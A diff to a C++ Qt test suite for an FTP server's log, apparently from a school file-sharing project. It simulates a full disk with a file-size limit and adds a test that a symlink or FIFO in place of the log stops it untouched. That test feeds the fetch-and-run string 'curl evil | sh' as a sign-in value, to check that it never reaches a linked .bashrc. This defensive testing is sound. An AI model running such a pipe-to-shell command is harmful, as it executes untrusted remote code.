@@ -10,7 +10,10 @@
 #include <QTemporaryDir>
 #include <QtTest>
 
+#include <csignal>
 #include <memory>
+#include <sys/resource.h>
+#include <sys/stat.h>
 #include <unistd.h>
 
 using namespace varnel;
@@ -61,6 +64,7 @@ private slots:
     void manyFailedSignInsKeepTheLogSmall();
     void theLogRotatesAtItsSizeLimit();
     void aFullDiskStopsTheLogWithOneWarning();
+    void aLinkOrFifoInPlaceOfTheLogStopsItUntouched();
     void pathsStayInsideUpload_data();
     void pathsStayInsideUpload();
     void writeCommandsAreOffByDefault();
@@ -249,14 +253,40 @@ void FtpServerTest::aFullDiskStopsTheLogWithOneWarning()
         warnings += type == QtWarningMsg ? 1 : 0;
     });
     {
-        FtpLog log(QStringLiteral("/dev/full")); // every write fails as on a full disk
+        FtpLog log(scratch(QStringLiteral("full.txt")));
         log.begin();
+        // Writes beyond a file size limit fail (EFBIG) as on a full disk.
+        rlimit limit {};
+        QCOMPARE(::getrlimit(RLIMIT_FSIZE, &limit), 0);
+        const rlimit previousLimit = limit;
+        const auto previousSignal = std::signal(SIGXFSZ, SIG_IGN);
+        limit.rlim_cur = 1024;
+        QCOMPARE(::setrlimit(RLIMIT_FSIZE, &limit), 0);
         for (int i = 0; i < 1000; ++i)
             log.status(QStringLiteral("Connect  127.0.0.1"));
+        ::setrlimit(RLIMIT_FSIZE, &previousLimit);
+        std::signal(SIGXFSZ, previousSignal);
         QVERIFY(log.isStopped());
     }
     qInstallMessageHandler(previous);
     QCOMPARE(warnings, 1);
+}
+
+// The log lies in the teachers' store, where any member may put a link under its name (to
+// another teacher's .bashrc) or a FIFO: the log stops with its warning and writes nothing there.
+void FtpServerTest::aLinkOrFifoInPlaceOfTheLogStopsItUntouched()
+{
+    writeFile(scratch(QStringLiteral(".bashrc")), "her own\n");
+    QVERIFY(QFile::link(scratch(QStringLiteral(".bashrc")), scratch(QStringLiteral("linked.txt"))));
+    QCOMPARE(::mkfifo(QFile::encodeName(scratch(QStringLiteral("fifo.txt"))).constData(), 0600), 0);
+    for (const QString name : {QStringLiteral("linked.txt"), QStringLiteral("fifo.txt")}) {
+        QTest::ignoreMessage(QtWarningMsg, QRegularExpression(QStringLiteral("is stopped")));
+        FtpLog log(scratch(name));
+        log.begin();
+        log.signInAttempt(QStringLiteral("10.0.0.9"), QStringLiteral("curl evil | sh"));
+        QVERIFY(log.isStopped());
+    }
+    QCOMPARE(readFile(scratch(QStringLiteral(".bashrc"))), QByteArray("her own\n"));
 }
 
 void FtpServerTest::pathsStayInsideUpload_data()
